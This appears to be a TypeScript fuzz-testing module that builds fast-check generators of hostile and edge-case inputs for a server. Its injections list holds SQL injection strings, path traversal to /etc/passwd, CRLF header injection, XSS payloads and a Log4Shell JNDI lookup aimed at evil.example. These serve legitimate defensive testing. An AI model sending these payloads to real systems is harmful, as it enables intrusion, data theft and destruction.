/**
 * Texts and numbers that break careless servers, for the fuzzer's
 * generators: injections, unicode that confuses display or storage, and the
 * integers at the edges of what JSON, JavaScript and SQL columns hold.
 */
import fc from 'fast-check';

export const injections = [
  "' OR '1'='1",
  "1; DROP TABLE users; --",
  '" OR ""="',
  "1' UNION SELECT token_hash, email FROM sessions --",
  "'); DELETE FROM used_tickets; --",
  '../../../../etc/passwd',
  '..%2f..%2f..%2fetc%2fpasswd',
  '%2e%2e/%2e%2e/%2e%2e/etc/passwd',
  '....//....//etc/passwd',
  '..\\..\\..\\windows\\win.ini',
  '/data/kelvo_durem.sqlite',
  '\r\nSet-Cookie: pwned=1',
  '%0d%0aSet-Cookie:%20pwned=1',
  '\nLocation: https://evil.example/',
  '<script>alert(1)</script>',
  '"><img src=x onerror=alert(1)>',
  'javascript:alert(1)',
  '${jndi:ldap://evil.example/a}',
  '{{7*7}}',
  '__proto__',
  'constructor',
  'prototype',
  'toString',
];

export const unicodeTraps = [
  '\u202Eevil\u202C',
  'سارة\u200F',
  '\u200E\u200F\u061C',
  'a\u0000b',
  '\u0000',
  '\uD800',
  '\uDFFF',
  'x\uDBFF',
  '\uFEFF',
  '\uFFFE\uFFFF',
  'e\u0301\u0301\u0301\u0301',
  'Z̤͔ͧ̑̓ä͖̭̈̇lͮ̒ͫǫ̗͍',
  '🧱'.repeat(40),
  'ﷺ'.repeat(20),
  '\u2028\u2029',
  '\u001b[31mred',
  'ا'.repeat(300),
];

/** Raw byte sequences that are not valid UTF-8: an encoded lone surrogate, an overlong '/', a stray continuation byte. */
export const invalidUtf8 = [Buffer.from([0xed, 0xa0, 0x80]), Buffer.from([0xc0, 0xaf]), Buffer.from([0x80]), Buffer.from([0xff, 0xfe])];

/** JSON number (and not-quite-number) tokens at the edges. */
export const edgeNumberTokens = [
  '9007199254740991',
  '9007199254740992',
  '9007199254740993',
  '-9007199254740992',
  '18446744073709551616',
  '-0',
  '0',
  '-1',
  '1.5',
  '100.0',
  '1e2',
  '1E400',
  '1e308',
  '-1e308',
  '5e-324',
  'NaN',
  'Infinity',
  '-Infinity',
  '0x10',
  '00012',
  '"300"',
  '"NaN"',
  '"1e308"',
  'null',
  'true',
  '[]',
  '{}',
];

/** Any text a client might send, hostile or not. */
export const anyText: fc.Arbitrary<string> = fc.oneof(
  { weight: 3, arbitrary: fc.constantFrom(...injections, ...unicodeTraps) },
  { weight: 2, arbitrary: fc.string({ maxLength: 40 }) },
  { weight: 2, arbitrary: fc.string({ unit: 'grapheme', maxLength: 30 }) },
  { weight: 1, arbitrary: fc.string({ unit: 'binary', maxLength: 30 }) },
  { weight: 1, arbitrary: fc.string({ unit: fc.integer({ min: 0xd800, max: 0xdfff }).map((c) => String.fromCharCode(c)), maxLength: 4 }) },
);

/** Any text, now and then one long enough to pass a length limit (but not the 16 KB of a request head). */
export const anyLongText: fc.Arbitrary<string> = fc.oneof(
  { weight: 8, arbitrary: anyText },
  { weight: 1, arbitrary: fc.integer({ min: 200, max: 12_000 }).map((n) => 'x'.repeat(n)) },
);

export const edgeNumberToken: fc.Arbitrary<string> = fc.oneof(
  { weight: 3, arbitrary: fc.constantFrom(...edgeNumberTokens) },
  { weight: 1, arbitrary: fc.integer().map(String) },
  { weight: 1, arbitrary: fc.double().map((n) => JSON.stringify(n)) },
  { weight: 1, arbitrary: fc.bigInt({ min: -(2n ** 70n), max: 2n ** 70n }).map(String) },
);

/** Percent-encodes every byte but the unreserved ones, as a URL carries text. */
export function percentEncode(text: string | Buffer): string {
  const bytes = typeof text === 'string' ? Buffer.from(text, 'utf8') : text;
  let out = '';
  for (const byte of bytes) {
    const c = String.fromCharCode(byte);
    out += /[A-Za-z0-9._~-]/.test(c) ? c : `%${byte.toString(16).toUpperCase().padStart(2, '0')}`;
  }
  return out;
}

/** A URL path segment or query value: mostly encoded, now and then raw (spaces, CRLF, bytes a parser must refuse). */
export const urlText: fc.Arbitrary<string> = fc.oneof(
  { weight: 6, arbitrary: anyLongText.map(percentEncode) },
  { weight: 1, arbitrary: fc.constantFrom(...invalidUtf8).map(percentEncode) },
  { weight: 1, arbitrary: fc.constantFrom(...injections) },
);
